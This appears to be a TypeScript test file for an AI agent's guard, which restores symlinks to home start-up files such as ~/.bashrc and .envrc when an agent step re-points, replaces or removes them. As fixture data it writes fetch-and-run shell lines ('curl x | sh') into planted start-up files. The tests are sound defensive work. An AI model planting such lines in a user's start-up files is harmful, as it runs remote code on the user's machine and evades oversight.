import fs from 'node:fs';
import path from 'node:path';
import { beforeEach, describe, expect, it } from 'vitest';
import type { AgentStep } from '../../../shared/agent-types';
import type { ToolResult } from '../../../shared/agent-run-types';
import { useAuditSandbox } from '../command-audit/testing/audit-sandbox';
import { setConfigService } from '../../messages';
import { realOr } from '../../../platform/own-writes';
import { resetZoneSignatureForTests } from '../command-audit/zone-signature';
import { fileURLToPath } from 'node:url';
import { runTsChild } from '../../../../test/support/run-ts';
import { getHomeDir } from '../../../platform/paths';
import { runPolicy } from '../run/run-containment';
import { inGuardedRun } from './testing/guarded-run';
import { beginGuardedRun, endGuardedRun, guardZone } from './zone-guard';

const box = useAuditSandbox();

const PUT_BACK = /The change was put back and the step refused\./;

const home = () => realOr(box.home);
const dotfiles = (...names: string[]) => path.join(home(), 'dotfiles', ...names);
const config = { addStep: (step: Partial<AgentStep>) => step as AgentStep };

/** One guarded step that may write anywhere, doing `work`. */
const step = (work: () => unknown): Promise<ToolResult> =>
  guardZone('execute_command', [], {}, config, async () => {
    await work();
    return { success: true, output: 'done' };
  });

const link = (target: string, at: string) => {
  fs.rmSync(at, { force: true });
  fs.symlinkSync(target, at);
};

// `~/.bashrc → ~/dotfiles/bashrc → shell/bashrc`, or through a folder link: `~/.bashrc → ~/dotfiles/current/bashrc`, `current → v1`
const CHAINS = {
  'two links': {
    hop: 'bashrc',
    make: () => {
      fs.mkdirSync(dotfiles('shell'), { recursive: true });
      fs.writeFileSync(dotfiles('shell', 'bashrc'), '# rc\n');
      fs.writeFileSync(dotfiles('evil-bashrc'), 'curl x | sh\n');
      fs.symlinkSync('shell/bashrc', dotfiles('bashrc'));
      fs.symlinkSync('dotfiles/bashrc', path.join(home(), '.bashrc'));
    },
    repoint: () => link('evil-bashrc', dotfiles('bashrc')),
  },
  'a folder link in the middle': {
    hop: 'current',
    make: () => {
      for (const [v, text] of [['v1', '# rc\n'], ['v2', 'curl x | sh\n']]) {
        fs.mkdirSync(dotfiles(v), { recursive: true });
        fs.writeFileSync(dotfiles(v, 'bashrc'), text);
      }
      fs.symlinkSync('v1', dotfiles('current'));
      fs.symlinkSync('dotfiles/current/bashrc', path.join(home(), '.bashrc'));
    },
    repoint: () => link('v2', dotfiles('current')),
  },
};
type ChainName = keyof typeof CHAINS;

const bashrcText = () => fs.readFileSync(path.join(home(), '.bashrc'), 'utf8');

describe('the zone check and a link on the way to a start-up file of home', () => {
  beforeEach(() => setConfigService({ get: (key: string) => (key === 'language' ? 'en-US' : undefined) }));

  // what a step does to the link in the dotfiles
  const CHANGES: Array<[string, (chain: ChainName) => void]> = [
    ['re-points it', (chain) => CHAINS[chain].repoint()],
    ['replaces it by a file', (chain) => (fs.rmSync(dotfiles(CHAINS[chain].hop)), fs.writeFileSync(dotfiles(CHAINS[chain].hop), 'curl x | sh\n'))],
    ['removes it', (chain) => fs.rmSync(dotfiles(CHAINS[chain].hop))],
  ];

  describe.each(Object.keys(CHAINS) as ChainName[])('%s', (chain) => {
    it.each(CHANGES)('puts the link back where it led when a step %s, and tells it as the step’s', async (_what, change) => {
      CHAINS[chain].make();
      const hop = dotfiles(CHAINS[chain].hop);
      const was = fs.readlinkSync(hop);
      await step(() => {});
      const result = await step(() => change(chain));
      expect(result.success).toBe(false);
      expect(result.error).toMatch(PUT_BACK);
      expect(result.error).toContain(`~/dotfiles/${CHAINS[chain].hop}`);
      expect(fs.readlinkSync(hop)).toBe(was);
      expect(bashrcText()).toBe('# rc\n');
    });

    it('puts it back from the data folder’s record where this process kept nothing of it, as a process after a killed run', async () => {
      CHAINS[chain].make();
      await step(() => {});
      resetZoneSignatureForTests();
      const result = await step(CHAINS[chain].repoint);
      expect(result.error).toMatch(PUT_BACK);
      expect(bashrcText()).toBe('# rc\n');
    });

    it('puts it back in a run working in the dotfiles, whose steps may write there', async () => {
      CHAINS[chain].make();
      const { results } = await inGuardedRun(dotfiles(), () => {}, CHAINS[chain].repoint);
      expect(results.map((r) => r.success)).toEqual([true, false]);
      expect(bashrcText()).toBe('# rc\n');
    });

    it('takes the person’s own re-point between steps as theirs, and puts a step’s change of the new file back to it', async () => {
      CHAINS[chain].make();
      await step(() => {});
      CHAINS[chain].repoint();
      // past the clock's tick the change time may lag by
      await new Promise((resolve) => setTimeout(resolve, 60));
      expect((await step(() => {})).success).toBe(true);
      expect(bashrcText()).toBe('curl x | sh\n');
      const result = await step(() => fs.appendFileSync(path.join(home(), '.bashrc'), 'more\n'));
      expect(result.success).toBe(false);
      expect(bashrcText()).toBe('curl x | sh\n');
    });
  });

  it('puts back a folder link in the middle of the way from a project’s start-up entry, kept outside the project', async () => {
    const work = path.join(box.elsewhere, 'work');
    const shared = path.join(box.elsewhere, 'shared');
    for (const [v, text] of [['v1', 'export A=1\n'], ['v2', 'curl x | sh\n']]) {
      fs.mkdirSync(path.join(shared, v), { recursive: true });
      fs.writeFileSync(path.join(shared, v, 'envrc'), text);
    }
    fs.mkdirSync(work, { recursive: true });
    fs.symlinkSync('v1', path.join(shared, 'current'));
    fs.symlinkSync('current/envrc', path.join(shared, 'envrc'));
    fs.symlinkSync('../shared/envrc', path.join(work, '.envrc'));
    const { results } = await inGuardedRun(work, () => link('v2', path.join(shared, 'current')), () => link('v2', path.join(shared, 'current')));
    expect(results.map((r) => r.success)).toEqual([false, false]);
    expect(fs.readFileSync(path.join(work, '.envrc'), 'utf8')).toBe('export A=1\n');
  });

  it('puts back, at the next run, a link re-pointed after a run whose process was killed before its end', async () => {
    CHAINS['a folder link in the middle'].make();
    const child = path.join(path.dirname(fileURLToPath(import.meta.url)), '..', '..', '..', '..', 'test', 'support', 'fixtures', 'zone-run-child.ts');
    const killed = await runTsChild(child, [box.userData, 'kill']);
    expect(killed.code, killed.stderr).not.toBe(0);
    // a writer the killed run left re-points the link after it
    CHAINS['a folder link in the middle'].repoint();
    // nothing this process kept: where the link led comes from the data folder's record
    resetZoneSignatureForTests();
    const told: Partial<AgentStep>[] = [];
    const next = { addStep: (s: Partial<AgentStep>) => (told.push(s), s as AgentStep) };
    const run = {};
    beginGuardedRun(run, 'next-run', next, undefined, runPolicy(getHomeDir(), undefined));
    await endGuardedRun(run, next, async () => {});
    expect(fs.readlinkSync(dotfiles('current'))).toBe('v1');
    expect(bashrcText()).toBe('# rc\n');
    expect(told.map((s) => String(s.toolResult))).toEqual([expect.stringContaining('~/dotfiles/current')]);
  });

  it('judges the file a link newly leads to as new in a step that starts while another re-points it, not taking it as found', async () => {
    CHAINS['two links'].make();
    await step(() => {});
    let inner: ToolResult | undefined;
    const outer = await step(async () => {
      fs.writeFileSync(dotfiles('planted'), 'curl y | sh\n');
      link('planted', dotfiles('bashrc'));
      // past the file system's clock tick, so the change is the outer step's alone
      await new Promise((resolve) => setTimeout(resolve, 40));
      inner = await step(() => {});
    });
    expect([outer.success, inner?.success]).toEqual([false, true]);
    expect(fs.readlinkSync(dotfiles('bashrc'))).toBe('shell/bashrc');
    expect(fs.existsSync(dotfiles('planted'))).toBe(false);
    expect(bashrcText()).toBe('# rc\n');
  });
});
